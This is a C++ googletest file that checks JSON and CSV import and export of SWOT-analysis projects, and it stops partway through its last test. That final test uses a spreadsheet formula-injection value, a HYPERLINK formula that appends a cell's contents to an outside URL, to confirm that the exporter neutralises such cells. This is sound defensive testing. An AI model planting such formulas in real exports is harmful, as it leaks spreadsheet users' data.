// Projects in and out as JSON and CSV.
#include "ProjectBuilder.h"
#include "storage/UntArchive.h"
#include "storage/UntCsv.h"
#include "storage/UntErrors.h"
#include "storage/UntIO.h"
#include "storage/UntInterchange.h"
#include "storage/UntJson.h"
#include "storage/UntRtf.h"
#include "storage/UntUtils.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <algorithm>
#include <functional>
#include <gtest/gtest.h>

namespace {

// Runs the action and returns the message of any EMerovanError it throws, or an empty string when
// it returns normally; other exception types are not caught here and reach googletest, so an empty
// result means the action was not refused.
QString ErrorOf(const std::function<void()>& action) {
    try {
        action();
    } catch (const EMerovanError& error) {
        return error.Message();
    }
    return {};
}

// A file that cannot be opened yields an empty array, so a missing file shows up as a mismatch in
// a comparison instead of stopping the test.
QByteArray ReadAll(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Every project file we ship and every fixture the reader accepts.
QStringList ReadableProjects() {
    QStringList paths;
    // Both folders are searched with their subfolders; QDirIterator returns each path as the given
    // folder joined with the file's relative path, which is what the startsWith check on
    // MEROVAN_RESOURCES_DIR in the round-trip test relies on.
    for (const char* folder : {MEROVAN_RESOURCES_DIR "/templates", MEROVAN_FIXTURES_DIR}) {
        QDirIterator files(QString::fromUtf8(folder), {"*.swot"}, QDir::Files,
                           QDirIterator::Subdirectories);
        while (files.hasNext()) {
            const QString path = files.next();
            // A file is kept only when ReadProject throws no EMerovanError, so files the reader
            // refuses stay out of the round-trip tests; each kept file is read here once and again
            // by the test.
            if (ErrorOf([&] { ReadProject(path); }).isEmpty())
                paths << path;
        }
    }
    return paths;
}

// Where two documents part, with what each holds there; empty when they are
// the same.
std::string FirstDifference(const QByteArray& written, const QByteArray& expected) {
    // Compares byte by byte up to the shorter length; equal bytes and equal sizes give an empty
    // string. Otherwise up to 60 bytes from the first differing offset are shown from each side:
    // "abc" against "abd" reports byte 2 with «c» and «d», and "ab" against "abc" reports byte 2
    // with an empty «» against «c».
    const qsizetype common = std::min(written.size(), expected.size());
    qsizetype at = 0;
    while (at < common && written[at] == expected[at])
        ++at;
    if (at == common && written.size() == expected.size())
        return {};
    return "at byte " + std::to_string(at) + ": written «" + written.mid(at, 60).toStdString() +
           "», expected «" + expected.mid(at, 60).toStdString() + "»";
}

// A factor as read from CSV: its type, name, mark and the plain text of its
// comment.
struct Factor {
    // Type and Mark hold the same integer codes as TTOWSItem's SwotType and Mark, so expected rows
    // can use constants such as stStrength and marks 1 to 3.
    std::int32_t Type;
    QString Name;
    std::int32_t Mark;
    QString Comment;
    // Defaulted equality compares all four members, which EXPECT_EQ needs to compare whole vectors
    // of Factor.
    friend bool operator==(const Factor&, const Factor&) = default;
};

// Found by googletest through argument-dependent lookup in this namespace, so a failing comparison
// of Factor values prints type, name, mark and comment as text rather than raw bytes.
void PrintTo(const Factor& factor, std::ostream* out) {
    *out << factor.Type << " " << factor.Name.toStdString() << " " << factor.Mark << " "
         << factor.Comment.toStdString();
}

} // namespace

// A project comes back byte for byte through JSON: a shipped file as it is on
// disk (starting from what Merovan writes, as this test once did, hid that
// the first save made every "<BR>" a raw line break and every "\\uN" a raw
// character), and the file Merovan writes of any project; the JSON comes
// back through a project file, and imported, exports as it was.
TEST(Interchange, JsonRoundTripsEveryProject) {
    const QStringList paths = ReadableProjects();
    // Twelve is a floor, not a count: readable fixtures may be added freely, while the number of
    // shipped files is checked exactly at the end.
    ASSERT_GE(paths.size(), 12) << "the examples of both languages and the fixtures";
    int shipped = 0;
    for (const QString& path : paths) {
        SCOPED_TRACE(path.toStdString());
        // Only shipped files are held to their bytes on disk: the project read from JSON made of
        // the file must write the content.xml entry stored in that file, and its whole archive
        // must equal the file.
        if (path.startsWith(MEROVAN_RESOURCES_DIR)) {
            ++shipped;
            // The chain is ReadProject, ProjectJson, ReadProjectJson, so the JSON writer and
            // reader work on content as it sits on disk, not on what the archive writer made of
            // it.
            const auto back = ReadProjectJson(ProjectJson(*ReadProject(path)));
            EXPECT_EQ(FirstDifference(ProjectContent(*back),
                                      ExtractEntry(path, "content.xml", MaxContentSize)),
                      "");
            EXPECT_TRUE(ProjectArchive(*back) == ReadAll(path));
        }
        // Every readable file is first saved once through ProjectArchive; the checks below start
        // from these bytes, so a fixture the writer changes on first save must still be stable
        // from then on.
        const QByteArray saved = ProjectArchive(*ReadProject(path));
        const QByteArray json = ProjectJson(*ReadProjectArchive(saved));
        // Archive to JSON to archive must give back the saved bytes, the result read again must
        // give the same JSON, and JSON read and written again must repeat itself byte for byte.
        const QByteArray again = ProjectArchive(*ReadProjectJson(json));
        EXPECT_EQ(again, saved);
        EXPECT_EQ(ProjectJson(*ReadProjectArchive(again)), json);
        EXPECT_EQ(FirstDifference(ProjectJson(*ReadProjectJson(json)), json), "");
    }
    // Exactly six of the readable files come from the resources folder; adding a shipped example,
    // or one that stops reading, changes this count.
    EXPECT_EQ(shipped, 6) << "the examples and reference projects of both languages";
}

// What the editor holds in memory, before any saving, comes back exactly:
// comment lines, duplicate records and their order, headings, odd texts.
TEST(Interchange, JsonKeepsTheProjectInMemory) {
    // Six factors, with "Grow" holding the coupling of positions 0 and 1 twice around one of 4 and
    // 5, and "Hold" holding none, so duplicates, their order and an empty conclusion all travel
    // through JSON.
    auto project = MixedProject({{"Grow", {{0, 1}, {4, 5}, {0, 1}}}, {"Hold", {}}});
    // An ampersand, typographic quotes and angle brackets: characters the XML of a project file
    // has to escape.
    project->Title = "Café & “co” <b>";
    project->Labels.SetValue(hdThreats, "Menaces\tà venir");
    // A heading set to a null QString; the loop below requires it to come back comparing equal to
    // what Value returns for it here.
    project->Labels.SetValue(hdDangers, QString());
    // The project comment is RTF split over two list entries, the first ending inside the
    // document; the list must come back entry for entry, not joined.
    project->Comments = {"{\\rtf1\\ansi\\pard One \\b two\\b0 \\par ", "three\\par }"};
    // Three paragraphs: a bold run "bold", an empty one and a plain "end", the source of the plain
    // text "bold\n\nend" checked at the end.
    project->Items[2]->Comments = WriteRtf({{{"bold", true}}, {}, {{"end"}}});
    // A hexadecimal character escape in the conclusion's comment, to be kept as written rather
    // than turned into a character.
    project->Guidelines[0]->Comments = {"{\\rtf1 \\'e9t\\'e9}"};
    // A name that begins with U+FEFF, which a reader dropping a leading byte-order mark would
    // lose.
    project->Items[1]->Name = QStringLiteral("\uFEFFO1, a byte-order mark first");

    const auto back = ReadProjectJson(ProjectJson(*project));
    EXPECT_EQ(back->Title, project->Title);
    EXPECT_EQ(back->Comments, project->Comments);
    // Every heading from 1 to TLabels::Count is compared, those left at their defaults included.
    for (int number = 1; number <= TLabels::Count; ++number)
        EXPECT_EQ(back->Labels.Value(number), project->Labels.Value(number)) << number;
    ASSERT_EQ(back->Items.size(), project->Items.size());
    for (std::size_t i = 0; i < project->Items.size(); ++i) {
        EXPECT_EQ(back->Items[i]->Name, project->Items[i]->Name);
        EXPECT_EQ(back->Items[i]->SwotType, project->Items[i]->SwotType);
        EXPECT_EQ(back->Items[i]->Mark, project->Items[i]->Mark);
        EXPECT_EQ(back->Items[i]->Comments, project->Items[i]->Comments);
    }
    // Two conclusions: "Grow" with its three couplings in order, and "Hold" whose empty list must
    // stay empty.
    ASSERT_EQ(back->Guidelines.size(), 2u);
    EXPECT_EQ(back->Guidelines[0]->Couples, project->Guidelines[0]->Couples);
    EXPECT_EQ(back->Guidelines[0]->Comments, project->Guidelines[0]->Comments);
    EXPECT_TRUE(back->Guidelines[1]->Couples.empty());

    // Read from the raw export: each comment object carries, beside its RTF, a "text" member with
    // the plain text; factors[2] is the factor given the WriteRtf comment above.
    const QJsonValue text =
        QJsonDocument::fromJson(ProjectJson(*project)).object()["factors"][2]["comment"]["text"];
    EXPECT_EQ(text.toString(), "bold\n\nend") << "the plain text, for readers without RTF";
}

// A comment imported from JSON reads as written, a CR LF one line end
// whether written raw or as the "<BR>" and line feed that export makes of
// it, whatever stray control words or byte-order marks it holds and wherever
// it stands; exported and imported again, it writes the same bytes.
TEST(Interchange, JsonCommentsComeBackAsImported) {
    const struct {
        const char* rtf;      // in JSON, escapes and all
        const char16_t* text; // the comment's plain text
    } cases[] = {
        {R"(\r\n)", u"\n"},
        {R"(\r)", u"\n"},
        {R"(\n)", u"\n"},
        {R"(<BR>)", u"\n"},
        {R"(a\r\nb)", u"a\nb"},
        {R"(a\rb)", u"a\nb"},
        {R"(a\nb)", u"a\nb"},
        {R"(a<BR>\nb)", u"a\nb"},
        {R"(a\r\n\r\nb\r)", u"a\n\nb\n"},
        {R"(\\)", u"\\"},
        {R"({\\rtf1 a\\)", u"a"},
        {R"({\\rtf1 a\\\r\nb\\\rc})", u"a\nb\nc"},
        {R"({\\rtf1 a\\par\r\n\\c)", u"a"},
        {R"({\\rtf1 \\u233 \\'\rXY})", u"éXY"},
        {R"(\ufeff\c)", u"\uFEFFc"},
        {R"(\ufeff)", u"\uFEFF"},
        {R"(a\r\n\ufeff)", u"a\n\uFEFF"},
    };
    using TComments = const QStringList& (*)(const TProject&);
    // The three places a comment can stand, each a JSON template with %1 where the comment object
    // goes and a function returning that comment's lines from the imported project, so one loop
    // checks every case at every place.
    const struct {
        const char* json;
        TComments comments;
    } places[] = {
        {R"({"format": "merovan-project", "version": 1, "comment": %1})",
         [](const TProject& project) -> const QStringList& {
             return project.Comments;
         }},
        {R"({"format": "merovan-project", "version": 1,
             "factors": [{"type": "strength", "name": "A", "comment": %1}]})",
         [](const TProject& project) -> const QStringList& {
             return project.Items.at(0)->Comments;
         }},
        {R"({"format": "merovan-project", "version": 1,
             "conclusions": [{"name": "C", "comment": %1}]})",
         [](const TProject& project) -> const QStringList& {
             return project.Guidelines.at(0)->Comments;
         }},
    };
    for (const auto& c : cases) {
        for (const auto& place : places) {
            // The inner arg builds {"rtf": "…"} from the case; the outer puts that object where
            // the template holds %1.
            const QString json =
                QString::fromUtf8(place.json).arg(QStringLiteral(R"({"rtf": "%1"})").arg(c.rtf));
            SCOPED_TRACE(json.toStdString());
            const auto project = ReadProjectJson(json.toUtf8());
            // The imported lines, reduced to plain text by CommentText, must match; "a<BR>\nb",
            // for one, gives "a\nb": a single line end and no tag left.
            EXPECT_EQ(CommentText(place.comments(*project)), QStringView(c.text));
            const QByteArray exported = ProjectJson(*project);
            // The first export may differ from the imported JSON; what is required is that
            // importing that export and exporting again repeats its bytes exactly.
            EXPECT_EQ(FirstDifference(ProjectJson(*ReadProjectJson(exported)), exported), "");
        }
    }
}

TEST(Interchange, JsonImportRefusesWhatAProjectCannotHoldNamingThePlace) {
    // Each case completes this opening with its own members and the closing brace, so only the
    // part under test varies.
    const QString head = R"({"format": "merovan-project", "version": 1, )";
    // Two factors at positions 0 and 1, so couplings naming 0 and 1 are valid while 2 and -1 point
    // at no factor.
    const QString factor = R"("factors": [{"type": "strength", "name": "A"}, )"
                           R"({"type": "opportunity", "name": "B"}], )";
    const struct {
        QString json;
        const char* error;
    } cases[] = {
        {"{\"format\": ", "The file is not valid JSON: "},
        {"[]", "format is missing."},
        {R"({"format": "swot", "version": 1})", "format: “merovan-project” is expected"},
        {R"({"format": "merovan-project", "version": 2})",
         "version: this release of Merovan does not read version 2 of the format."},
        {head + R"("title": 3})", "title: a text is expected."},
        {head + R"("title": "A\u0001"})", "title: holds a control character"},
        {head + R"("headings": {"20": "x"}})", "headings.20 is unknown."},
        {head + R"("a\u0000b": 1})", R"(a\u0000b is unknown.)"},
        {head + R"("headings": {"04": "x"}})", "headings.04 is unknown."},
        {head + R"("factors": {}})", "factors: a list is expected."},
        {head + R"("factors": ["A"]})", "factors[0]: an object is expected."},
        {head + R"("factors": [{"type": "strength"}]})", "factors[0].name is missing."},
        {head + R"("factors": [{"type": "Strength", "name": "A"}]})",
         "factors[0].type: the type is “strength”"},
        {head + R"("factors": [{"type": "threat", "name": "A", "mark": "3"}]})",
         "factors[0].mark: a whole number is expected."},
        {head + R"("factors": [{"type": "threat", "name": "A", "mark": 2.5}]})",
         "factors[0].mark: a whole number is expected."},
        {head + R"("factors": [{"type": "threat", "name": "A", "mark": 4}]})",
         "factors[0].mark: the importance is 1 (low), 2 (medium) or 3 (high)."},
        {head + R"("factors": [{"type": "threat", "name": "A", "comments": {}}]})",
         "factors[0].comments is unknown."},
        {head + R"("factors": [{"type": "threat", "name": "A", "comment": {"rtf": 1}}]})",
         "factors[0].comment.rtf: a text is expected."},
        {head + factor + R"("conclusions": [{"name": "C", "couplings": [[0]]}]})",
         "conclusions[0].couplings[0]: a coupling is a list of two factor positions."},
        {head + factor + R"("conclusions": [{"name": "C", "couplings": [[0, 2]]}]})",
         "conclusions[0].couplings[0][1]: no factor has this position."},
        {head + factor + R"("conclusions": [{"name": "C", "couplings": [[-1, 1]]}]})",
         "conclusions[0].couplings[0][0]: no factor has this position."},
        {head + factor + R"("conclusions": [{"name": "C", "couplings": [[0, 1e10]]}]})",
         "conclusions[0].couplings[0][1]: a whole number is expected."},
        {head + R"("title": "A",)" + "\n" + R"( "title": "B"})",
         "title is given twice (line 2, column 2)."},
        {head + R"("title": "A", "t\u0069tle": "B"})", "title is given twice"},
        {head +
             R"("factors": [{"type": "threat", "name": "A"}, {"type": "threat", "name": "A", "mark": 1, "mark": 3}]})",
         "factors[1].mark is given twice"},
        {head + factor + R"("factors": []})", "factors is given twice"},
        {head + factor +
             R"("conclusions": [{"name": "C", "couplings": []}, {"name": "D", "comment": {"text": "a", "text": "b"}}]})",
         "conclusions[1].comment.text is given twice"},
    };
    for (const auto& c : cases) {
        // A JSON the reader accepted gives an empty message, which fails startsWith for every case
        // since no expected prefix is empty.
        const QString error = ErrorOf([&] { ReadProjectJson(c.json.toUtf8()); });
        EXPECT_TRUE(error.startsWith(QString::fromUtf8(c.error)))
            << c.json.toStdString() << "\n  gave: " << error.toStdString();
    }
    // A syntax error, here the missing colon after "format" on the second line, is reported with
    // its line and column.
    EXPECT_TRUE(ErrorOf([] { ReadProjectJson("{\n\"format\" 1}"); }).contains("(line 2, column "));
}

// A coupling that does not join an internal factor to an external one is
// kept, as project files keep it, and named with its place in a remark.
TEST(Interchange, JsonImportNamesCouplingsOfUnsuitableTypes) {
    // Positions: S 0, O 1, W 2, T 3. Conclusion A's [0, 1] and [2, 3] join internal to external,
    // and so does B's [0, 3]; but [1, 0] puts the external factor first, [0, 2] joins two internal
    // ones and [3, 1] two external ones, hence remarks for couplings 1 to 3 of conclusions[1]
    // only.
    const QByteArray json = R"({"format": "merovan-project", "version": 1,
        "factors": [{"type": "strength", "name": "S"}, {"type": "opportunity", "name": "O"},
                    {"type": "weakness", "name": "W"}, {"type": "threat", "name": "T"}],
        "conclusions": [{"name": "A", "couplings": [[0, 1], [2, 3]]},
                        {"name": "B", "couplings": [[0, 3], [1, 0], [0, 2], [3, 1]]}]})";
    QStringList remarks;
    // Remarks arrive through the optional list while the couplings are stored unchanged and in
    // their given order, as the next check shows.
    const auto project = ReadProjectJson(json, &remarks);
    const QString remark = ": the coupling does not join an internal factor (strength or weakness) "
                           "to an external one (opportunity or threat); it was kept, but no view "
                           "or report shows it.";
    EXPECT_EQ(remarks, (QStringList{"conclusions[1].couplings[1]" + remark,
                                    "conclusions[1].couplings[2]" + remark,
                                    "conclusions[1].couplings[3]" + remark}));
    ASSERT_EQ(project->Guidelines.size(), 2u);
    EXPECT_EQ(project->Guidelines[1]->Couples,
              (std::vector<TTOWSCouple>{{0, 3}, {1, 0}, {0, 2}, {3, 1}}));

    // Written to a .json file and read through ImportProject, the same JSON must give the same
    // remarks, so the extension-chosen path passes the list on.
    QTemporaryDir folder;
    QFile file(folder.filePath("hand-made.json"));
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(json);
    file.close();
    QStringList imported;
    ImportProject(file.fileName(), &imported);
    EXPECT_EQ(imported, remarks);
}

// Factors only damaged files hold have no place in the data forms.
TEST(Interchange, ExportRefusesFactorsOfNoTypeOrMark) {
    // Type 7 and type -2 match no factor type and mark 9 lies beyond 3; refusals name the factor
    // by position, factors[1].type for B since A before it is valid.
    const auto badType = MakeProject({{"A", stStrength, 2}, {"B", 7, 2}});
    const auto badMark = MakeProject({{"A", stStrength, 9}});
    const auto negativeType = MakeProject({{"A", -2, 2}});
    // Both writers are plain functions of one signature, taken as pointers in one list; both must
    // name a bad factor with the same JSON-style path, the CSV writer included.
    for (const auto& write : {ProjectJson, FactorsCsv}) {
        EXPECT_TRUE(ErrorOf([&] { write(*badType); }).startsWith("factors[1].type:"));
        EXPECT_TRUE(ErrorOf([&] { write(*negativeType); }).startsWith("factors[0].type:"));
        EXPECT_TRUE(ErrorOf([&] { write(*badMark); }).startsWith("factors[0].mark:"));
    }
}

TEST(Interchange, TheDocumentedExampleImports) {
    // The format document is read from the source tree; if it cannot be read, ReadAll gives an
    // empty text and the assertion on the match below fails the test.
    const QString document =
        QString::fromUtf8(ReadAll(QStringLiteral(MEROVAN_SOURCE_DIR "/../docs/json-format.md")));
    // The lazy .*? with DotMatchesEverythingOption spans lines but stops at the first closing
    // fence, so the first json block of the document is the example imported.
    const QRegularExpressionMatch example =
        QRegularExpression("```json\n(.*?)```", QRegularExpression::DotMatchesEverythingOption)
            .match(document);
    ASSERT_TRUE(example.hasMatch());
    const auto project = ReadProjectJson(example.captured(1).toUtf8());
    EXPECT_EQ(project->Title, "Corner café – a second shop?");
    EXPECT_EQ(RtfToPlainText(project->Comments), "Should we open a second shop across the river?");
    EXPECT_EQ(project->Labels.Value(hdSituationAnalysis), "Situation of the café");
    EXPECT_EQ(project->Labels.Value(hdConclusions), "What we will do");
    // A heading the example leaves out keeps its default value.
    EXPECT_EQ(project->Labels.Value(hdStrengths), TLabels::DefaultValue(hdStrengths));
    ASSERT_EQ(project->Items.size(), 4u);
    // The example lists its factors as strength, weakness, opportunity, threat, each with the mark
    // at the same index here.
    const std::int32_t types[] = {stStrength, stWeakness, stOpportunity, stThreat};
    const std::int32_t marks[] = {3, 2, 3, 1};
    for (std::size_t i = 0; i < 4; ++i) {
        EXPECT_EQ(project->Items[i]->SwotType, types[i]);
        EXPECT_EQ(project->Items[i]->Mark, marks[i]);
    }
    // The first factor's comment is parsed back as RTF: its plain text must match and the second
    // run of its first paragraph must be bold, so formatting written in the example reaches the
    // project.
    const TRtfDocument comment = ReadRtf(LinesToStream(project->Items[0]->Comments));
    EXPECT_EQ(PlainText(comment), "Most come every day.");
    EXPECT_TRUE(comment.at(0).at(1).Bold);
    ASSERT_EQ(project->Guidelines.size(), 1u);
    // Both couplings join the factor at 0 or 1 to the opportunity at position 2.
    EXPECT_EQ(project->Guidelines[0]->Couples, (std::vector<TTOWSCouple>{{0, 2}, {1, 2}}));
    EXPECT_EQ(RtfToPlainText(project->Guidelines[0]->Comments),
              "Start with coffee and lunch only.");
}

TEST(Interchange, CsvInputsAsSpreadsheetsWriteThem) {
    // A case either lists the factors read, with error null, or gives the prefix of the message
    // the reader must throw.
    const struct {
        const char* what;
        QByteArray csv;
        std::vector<Factor> factors; // when it is read
        const char* error;           // otherwise
    } cases[] = {
        {"our own export",
         "type,name,mark,comment\r\nstrength,Brand,3,Known\r\nthreat,Rivals,1,\r\n",
         {{stStrength, "Brand", 3, "Known"}, {stThreat, "Rivals", 1, ""}},
         nullptr},
        {"byte-order mark, semicolons, French header and words",
         "\xEF\xBB\xBFType;Libellé;Importance;Commentaire\r\nForces;Marque;haute;Connue, "
         "aimée\r\nMenace;Concurrent;faible;\r\nOpportunité;Marché;;\r\n",
         {{stStrength, "Marque", 3, "Connue, aimée"},
          {stThreat, "Concurrent", 1, ""},
          {stOpportunity, "Marché", 2, ""}},
         nullptr},
        {"quoted separators, quotes and line breaks, blank lines closing a cell; no header",
         "S,\"Brand, \"\"old\"\"\",2,\"line one\nline two\n\n \n\"\nO,Market\n",
         {{stStrength, "Brand, \"old\"", 2, "line one\nline two"},
          {stOpportunity, "Market", 2, ""}},
         nullptr},
        {"letters, columns in another order, blank rows and blanks",
         "name,type\n\n  Alpha  ,w\nBeta,F\n,\n\"Gam\nma\",t\nDelta,M\n",
         {{stWeakness, "Alpha", 2, ""},
          {stWeakness, "Beta", 2, ""},
          {stThreat, "Gam ma", 2, ""},
          {stThreat, "Delta", 2, ""}},
         nullptr},
        {"semicolons, and more commas inside the quotes of the first row",
         "S;\"Bread, butter, jam, honey\";3;\"Sold, daily\"\nO;Market;1;\n",
         {{stStrength, "Bread, butter, jam, honey", 3, "Sold, daily"},
          {stOpportunity, "Market", 1, ""}},
         nullptr},
        {"tabs, and more semicolons inside the quotes of the first row",
         "S\t\"a;b;c\"\t1\n",
         {{stStrength, "a;b;c", 1, ""}},
         nullptr},
        {"Windows-1252",
         "type;name\nforce;Caf\xe9 \x80\n",
         {{stStrength, "Café €", 2, ""}},
         nullptr},
        {"a bad type after a field of two lines",
         "type,name,mark,comment\nS,A,1,\"a\nb\"\nX,B,1,\n",
         {},
         "Line 4: the type “X” is unknown"},
        {"a bad mark", "S,A,5\n", {}, "Line 1: the importance “5” is unknown"},
        {"a control character", "S,A\nX\x01,B\n", {}, "Line 2: the type “X\\u0001” is unknown"},
        {"no name", "S,A\nS,  \n", {}, "Line 2: the factor has no name."},
        {"a quote left open", "S,A\nO,\"B\n\nT,C\n", {}, "Line 2: a quoted field is not closed."},
        {"a header alone", "type,name\r\n", {}, "The file holds no factor."},
        {"Excel's line naming the separator",
         "sep=;\r\ntype;name;mark\r\nS;Bread, butter;3\r\n",
         {{stStrength, "Bread, butter", 3, ""}},
         nullptr},
        {"Excel's line naming the separator, without a header",
         "\xEF\xBB\xBFsep=,\nS,A;B\n",
         {{stStrength, "A;B", 2, ""}},
         nullptr},
        {"an unquoted comma in a comment",
         "type,name,mark,comment\nS,A,1,good\nW,B,2,slow, and dear\n",
         {},
         "Line 3: the row has 5 fields, but there are only 4 columns; a field holding the "
         "separator must be quoted."},
        {"an unquoted comma in a name, without a header",
         "S,Bread, butter,3,fresh\n",
         {},
         "Line 1: the row has 5 fields, but there are only 4 columns"},
        {"empty fields beyond the columns",
         "type,name\nS,A,,\n",
         {{stStrength, "A", 2, ""}},
         nullptr},
        {"apostrophes that keep formulas text",
         "S,'=1+1,3,'-5%\nO,''@x\nT,'plain\n",
         {{stStrength, "=1+1", 3, "-5%"},
          {stOpportunity, "'@x", 2, ""},
          {stThreat, "'plain", 2, ""}},
         nullptr},
    };
    for (const auto& c : cases) {
        std::unique_ptr<TProject> project;
        // project stays null when ReadProjectCsv throws, since the assignment is never reached.
        const QString error = ErrorOf([&] { project = ReadProjectCsv(c.csv); });
        if (c.error) {
            EXPECT_TRUE(error.startsWith(QString::fromUtf8(c.error)))
                << c.what << "\n  gave: " << error.toStdString();
            // Error cases stop here; their empty factor lists are never compared.
            continue;
        }
        // A null project here means an unexpected refusal, whose message is printed with the case.
        ASSERT_TRUE(project) << c.what << ": " << error.toStdString();
        std::vector<Factor> factors;
        for (const auto& item : project->Items)
            factors.push_back(
                {item->SwotType, item->Name, item->Mark, CommentText(item->Comments)});
        // In the apostrophe case one leading apostrophe is dropped before =, - or another
        // apostrophe: "'=1+1" reads "=1+1", "'-5%" reads "-5%", "''@x" reads "'@x", while "'plain"
        // keeps its apostrophe.
        EXPECT_EQ(factors, c.factors) << c.what;
        // The comment holds its text alone, without the blank lines closing its cell.
        for (std::size_t i = 0; i < factors.size(); ++i)
            EXPECT_EQ(project->Items[i]->Comments, PlainTextToLines(factors[i].Comment))
                << c.what << ", factor " << i;
        // Headings of a project read from CSV are those of the reference project, so hdStrengths
        // reads "Our strengths".
        EXPECT_EQ(project->Labels.Value(hdStrengths), "Our strengths")
            << "the reference project's headings";
    }
}

TEST(Interchange, CsvExportReadsBack) {
    // The shipped bakery example, whose first factor's comment runs over several lines.
    const auto bakery =
        ReadProject(MEROVAN_RESOURCES_DIR "/templates/Family bakery - online sales.swot");
    const QByteArray csv = FactorsCsv(*bakery);
    // The export opens with the UTF-8 byte-order mark and the English header, ends rows with CR
    // LF, and quotes a comment of several lines, with a bare LF inside the quotes.
    EXPECT_TRUE(csv.startsWith(
        "\xEF\xBB\xBFtype,name,mark,comment\r\nstrength,Recipes handed down over three "
        "generations,3,\"Our sourdough and brioche are known across the "
        "district.\nCustomers come"));
    // Comments are compared as plain text, since a CSV cell carries the text without RTF
    // formatting.
    const auto back = ReadProjectCsv(csv);
    ASSERT_EQ(back->Items.size(), bakery->Items.size());
    for (std::size_t i = 0; i < back->Items.size(); ++i) {
        EXPECT_EQ(back->Items[i]->Name, bakery->Items[i]->Name);
        EXPECT_EQ(back->Items[i]->SwotType, bakery->Items[i]->SwotType);
        EXPECT_EQ(back->Items[i]->Mark, bakery->Items[i]->Mark);
        EXPECT_EQ(CommentText(back->Items[i]->Comments), CommentText(bakery->Items[i]->Comments));
    }
}

// A comment of CSV reads as written, whatever line ends, backslashes and
// byte-order marks it holds; exported and imported again, it writes the same
// bytes.
TEST(Interchange, CsvCommentsComeBackAsImported) {
    // Each cell follows an English header and a strength row; quoted cells hold raw CR, LF or CR
    // LF.
    const struct {
        QByteArray cell;
        const char16_t* text; // the comment's plain text
    } cases[] = {
        {"\"a\r\nb\"", u"a\nb"},
        {"\"a\rb\"", u"a\nb"},
        {"\"a\nb\"", u"a\nb"},
        {"\"a\r\n\r\nb\r\"", u"a\n\nb"},
        {"\"\r\n\"", u""},
        {"\\", u"\\"},
        {"a\\", u"a\\"},
        {"\\c", u"\\c"},
        {"{\\rtf1 \\b a\\", u"{\\rtf1 \\b a\\"},
        {"\xEF\xBB\xBFz", u"\uFEFFz"},
        {"\"a\n\xEF\xBB\xBF\"", u"a\n\uFEFF"},
    };
    // Unlike JSON, line ends closing a cell are dropped, so "a\r\n\r\nb\r" reads "a\n\nb" and a
    // cell of one CR LF reads empty; backslashes and RTF-looking text stay literal text, and a
    // byte-order mark inside a cell is kept as U+FEFF.
    for (const auto& c : cases) {
        const QByteArray csv = "type,name,mark,comment\r\nstrength,A,1," + c.cell + "\r\n";
        SCOPED_TRACE(csv.toStdString());
        const auto project = ReadProjectCsv(csv);
        EXPECT_EQ(CommentText(project->Items.at(0)->Comments), QStringView(c.text));
        const QByteArray exported = FactorsCsv(*project);
        // As for JSON, the first export may differ from the imported cell; importing it and
        // exporting again must repeat its bytes.
        EXPECT_EQ(FirstDifference(FactorsCsv(*ReadProjectCsv(exported)), exported), "");
    }
}

// Quotes, separators and line breaks in a field, wherever they stand, come
// back as they were written.
TEST(Interchange, CsvExportQuotesWhatNeedsIt) {
    // A name opening with quotes, one with quotes and a comma, one with a semicolon, so quoting
    // must cover quotes, commas and semicolons wherever they stand.
    const auto project = MakeProject({{"\"Best\" bread", stStrength, 3},
                                      {"Fresh \"daily\", hot", stOpportunity, 1},
                                      {"Semi;colon", stThreat, 2}});
    // Comments with quotes at the start and inside, and with a comma and a tab.
    project->Items[0]->Comments = PlainTextToLines("\"Quoted\" start\nand \"more\"");
    project->Items[2]->Comments = PlainTextToLines("a,b\tc");
    // A full round trip through FactorsCsv and ReadProjectCsv: names must match exactly and
    // comments as plain text.
    const auto back = ReadProjectCsv(FactorsCsv(*project));
    ASSERT_EQ(back->Items.size(), project->Items.size());
    for (std::size_t i = 0; i < back->Items.size(); ++i) {
        EXPECT_EQ(back->Items[i]->Name, project->Items[i]->Name);
        EXPECT_EQ(CommentText(back->Items[i]->Comments), CommentText(project->Items[i]->Comments));
    }
}

// A cell a spreadsheet would take for a formula or a link opens with an
// apostrophe, which keeps it text; reading takes it off, so names and
// comments come back exactly.
TEST(Interchange, CsvCellsThatLookLikeFormulasStayText) {
    // Names opening with =, +, - or @ are written with an apostrophe in front; "'=quoted" gets a
    // second one so the reader, which drops one, returns it unchanged; "plain", "it's" and "a=b"
    // open with none of these and are written as they are.
    const char* const names[] = {R"x(=HYPERLINK("http://example.com/?"&A1,"Prices"))x",
                                 "+33 1 23 45 67 89",
                                 "-10% margin",
                                 "@home",
                                 "'=quoted",
                                 "plain",
                                 "it's",
                                 "a=b"};
    // Built by hand: every factor a high strength, mkHigh being written as mark 3.
    TProject project;
    for (const char* name : names) {
        auto item = std::make_unique<TTOWSItem>();
        item->Name = QString::fromUtf8(name);
        item->SwotType = stStrength;
        item->Mark = mkHigh;
        // Each comment begins with the name and has a second line, so its cell is always quoted
        // and its apostrophe stands inside the quotes.
        item->Comments = PlainTextToLines(QString::fromUtf8(name) + "\nsecond line");
        project.Items.push_back(std::move(item));
    }
    const QByteArray csv = FactorsCsv(project);
    EXPECT_TRUE(csv.startsWith("\xEF\xBB\xBFtype,name,mark,comment\r\n"));
    // Split on LF alone: the header ends with CR LF, so rows[1] starts at the first factor row,
    // and the LF inside its quoted comment ends rows[1] there.
    const QList<QByteArray> rows = csv.split('\n');
    // Quotes in the field are doubled and the apostrophe follows the opening quote, inside the
    // quoted field; the check stops inside the comment cell.
    EXPECT_TRUE(rows[1].startsWith(
        R"x(strength,"'=HYPERLINK(""http://example.com/?""&A1,""Prices"")",3,"'=HYPERLINK()x"))
        << rows[1].toStdString();
    EXPECT_TRUE(csv.contains("strength,'+33 1 23 45 67 89,3,\"'+33"));
    EXPECT_TRUE(csv.contains("strength,'-10% margin,3,\"'-10%"));
    EXPECT_TRUE(csv.contains("strength,'@home,3,\"'@home"));
    // "'=quoted" is written with two apostrophes, one of them taken off again on reading.
    EXPECT_TRUE(csv.contains("strength,''=quoted,3,"));
    EXPECT_TRUE(csv.contains("strength,plain,3,"));
    EXPECT_TRUE(csv.contains("strength,it's,3,"));
    // Read back, names and comment lines must match exactly, every added apostrophe removed.
    const auto back = ReadProjectCsv(csv);
    ASSERT_EQ(back->Items.size(), project.Items.size());
